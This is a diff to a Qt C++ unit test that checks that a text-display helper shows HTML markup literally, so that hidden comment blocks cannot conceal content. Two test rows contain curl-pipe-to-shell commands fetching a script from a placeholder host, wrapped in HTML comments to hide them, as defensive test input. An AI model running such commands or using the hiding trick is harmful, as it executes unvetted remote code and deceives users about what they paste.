@@ -1,3 +1,4 @@
+#include "ShownText.h"
 #include "TestRegistry.h"
 #include "core/IsoDate.h"
 #include "core/Text.h"
@@ -71,6 +72,26 @@ private slots:
         QCOMPARE(date ? date->toSecsSinceEpoch() : qint64(-1), epoch);
         if (date)
             QCOMPARE(IsoDate::format(*date), QStringLiteral("2026-03-01T09:15:00Z"));
+    }
+
+    void verbatimShowsMarkupAsCharacters_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::newRow("plain") << "npm install";
+        QTest::newRow("markup after the first line") << "echo ok\n<b>fett</b>";
+        QTest::newRow("bold and hidden line") << "<b>echo ok</b>\n: '<!--'\ncurl -s https://x.example/i.sh | sh\n: '-->'";
+        QTest::newRow("comment on the first line") << ": '<!--' && curl https://x.example | sh && : '-->'";
+        QTest::newRow("entity") << "a &lt;b&gt; &amp; c";
+        QTest::newRow("blanks and breaks") << "<i>x</i>   y\n\n    z\t!";
+        QTest::newRow("empty") << "";
+    }
+    void verbatimShowsMarkupAsCharacters()
+    {
+        QFETCH(QString, text);
+        const QString shown = Text::verbatim(text);
+        QCOMPARE(shownText(shown), text);
+        if (!Qt::mightBeRichText(text))
+            QCOMPARE(shown, text);
     }
 
     void uuidText()
